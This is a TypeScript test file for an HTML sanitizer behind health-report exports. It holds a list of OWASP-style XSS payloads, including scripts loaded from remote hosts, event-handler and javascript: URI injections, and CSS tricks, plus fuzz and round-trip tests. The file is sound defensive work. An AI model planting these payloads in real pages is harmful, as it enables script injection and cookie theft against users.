import fc from 'fast-check';
import { JSDOM } from 'jsdom';
import { describe, expect, test } from 'vitest';
import { answersHtml } from './answers';
import { cleanHtml } from './cleanHtml';
import { reportHtml } from './report';
import { makeProfile, PA } from '../../test/records';
import { ALL_MODULES } from '../../test/chat';

const ALLOWED = new Set(['HTML', 'HEAD', 'TITLE', 'STYLE', 'BODY', 'H1', 'H2', 'H3', 'P', 'SPAN', 'DIV', 'UL', 'OL', 'LI', 'BR', 'TABLE', 'THEAD', 'TBODY', 'TR', 'TH', 'TD', 'B', 'STRONG', 'I', 'EM', 'SMALL']);

/** What a browser builds of the cleaned text breaks no rule: allowed elements, class and lang only, a style sheet that loads nothing. */
const parser = new new JSDOM('').window.DOMParser();
function expectSafe(html: string): void {
  const doc = parser.parseFromString(cleanHtml(html), 'text/html');
  for (const el of doc.querySelectorAll('*')) {
    expect(ALLOWED.has(el.tagName), el.outerHTML).toBe(true);
    for (const a of el.attributes) expect(['class', 'lang'], el.outerHTML).toContain(a.name);
  }
  for (const s of doc.querySelectorAll('style')) expect(s.textContent ?? '').not.toMatch(/url\s*\(|expression|@import|javascript/i);
}

// entries of OWASP's XSS filter evasion cheat sheet
const OWASP = [
  `<SCRIPT SRC=https://cdn.jsdelivr.net/gh/Moksh45/host-xss.rocks/index.js></SCRIPT>`,
  `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+alert(1)//'>`,
  `<IMG SRC="javascript:alert('XSS');">`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  `<a onmouseover="alert(document.cookie)">xxs link</a>`,
  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
  `<IMG SRC=# onmouseover="alert('xxs')">`,
  `<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>`,
  `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
  `<img/onerror=alert(1) src=x>`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
  `<SCRIPT/XSS SRC="http://xss.rocks/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=alert("XSS")>`,
  `<<SCRIPT>alert("XSS");//\\<</SCRIPT>`,
  `<SCRIPT SRC=http://xss.rocks/xss.js?< B >`,
  `<IMG SRC="\`<javascript:alert>\`('XSS')"`,
  `<iframe src=http://xss.rocks/scriptlet.html <`,
  `</TITLE><SCRIPT>alert("XSS");</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
  `<BODY BACKGROUND="javascript:alert('XSS')">`,
  `<svg/onload=alert('XSS')>`,
  `<BODY ONLOAD=alert('XSS')>`,
  `<BGSOUND SRC="javascript:alert('XSS');">`,
  `<BR SIZE="&{alert('XSS')}">`,
  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
  `<STYLE>@import'http://xss.rocks/xss.css';</STYLE>`,
  `<META HTTP-EQUIV="Link" Content="<http://xss.rocks/xss.css>; REL=stylesheet">`,
  `<STYLE>BODY{-moz-binding:url("http://xss.rocks/xssmoz.xml#xss")}</STYLE>`,
  `<STYLE>@im\\port'\\ja\\vasc\\ript:alert("XSS")';</STYLE>`,
  `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`,
  `<STYLE TYPE="text/javascript">alert('XSS');</STYLE>`,
  `<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>`,
  `<STYLE type="text/css">BODY{background:url("javascript:alert('XSS')")}</STYLE>`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">`,
  `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
  `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`,
  `<TABLE BACKGROUND="javascript:alert('XSS')">`,
  `<TABLE><TD BACKGROUND="javascript:alert('XSS')">`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`,
  `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">`,
  `<DIV STYLE="width: expression(alert('XSS'));">`,
  `<!--[if gte IE 4]><SCRIPT>alert('XSS');</SCRIPT><![endif]-->`,
  `<BASE HREF="javascript:alert('XSS');//">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.rocks/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>`,
  `<SCRIPT a=">" SRC="httx://xss.rocks/xss.js"></SCRIPT>`,
  `<SCRIPT "a='>'" SRC="httx://xss.rocks/xss.js"></SCRIPT>`,
  `<SCRIPT>document.write("<SCRI");</SCRIPT>PT SRC="httx://xss.rocks/xss.js"></SCRIPT>`,
  `<A HREF="http://0x42.0x0000066.0x7.0x93/">XSS</A>`,
  `<a href="javascript:alert(1)">x</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`,
  `<p class="x" onclick=alert(1)>a</p><td lang="en" style="x" onmouseover='y'>b</td>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>`,
  `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
  `<template><script>alert(1)</script></template><textarea><img src=x onerror=alert(1)></textarea>`,
];

describe('cleanHtml', () => {
  test.each(OWASP)('leaves nothing that runs or loads of %s', (vector) => {
    expectSafe(vector);
    expectSafe(`<p>${vector}</p>`);
  });

  test('junk of tag characters never yields anything outside the allow-list', () => {
    const bit = fc.constantFrom('<', '>', '/', '"', "'", '=', ' ', 'script', 'img', 'p', 'style', 'on', 'load', 'src', 'class', 'a', '!--', '-->', 'javascript:', '&', '#', 'x', 'svg', 'title', '\n');
    fc.assert(
      fc.property(fc.array(bit, { maxLength: 40 }), (parts) => {
        expectSafe(parts.join(''));
      }),
      { numRuns: 400 },
    );
  });

  test('keeps text and entities as written and escapes a stray angle bracket', () => {
    expect(cleanHtml('<p>a &lt;b&gt; &amp; c < d > e & f</p>')).toBe('<p>a &lt;b&gt; &amp; c &lt; d &gt; e &amp; f</p>');
    expect(cleanHtml('<p class="muted" onclick="x">t</p>')).toBe('<p class="muted">t</p>');
  });

  test.each([
    ['the health report', reportHtml({ profile: makeProfile(PA, { name: 'A <&> "b"', modules: ALL_MODULES }), days: {}, weights: {}, labs: {}, body: {}, bp: {}, cycle: {}, meds: { m: { id: 'm', name: '<&>' } }, from: '2024-06-01', to: '2024-06-30', today: '2024-06-30' })],
    ['the answers document', answersHtml({ title: 'Q <&>', person: 'P', today: '2024-06-30', records: [{ date: '2024-06-01', rows: [{ q: '<b>', a: '&' }] }] })],
  ])('%s passes unchanged but for its charset declaration', (_what, html) => {
    expect(html).toContain('<meta charset="utf-8">');
    expect(cleanHtml(html)).toBe(html.replace('<meta charset="utf-8">', ''));
  });
});
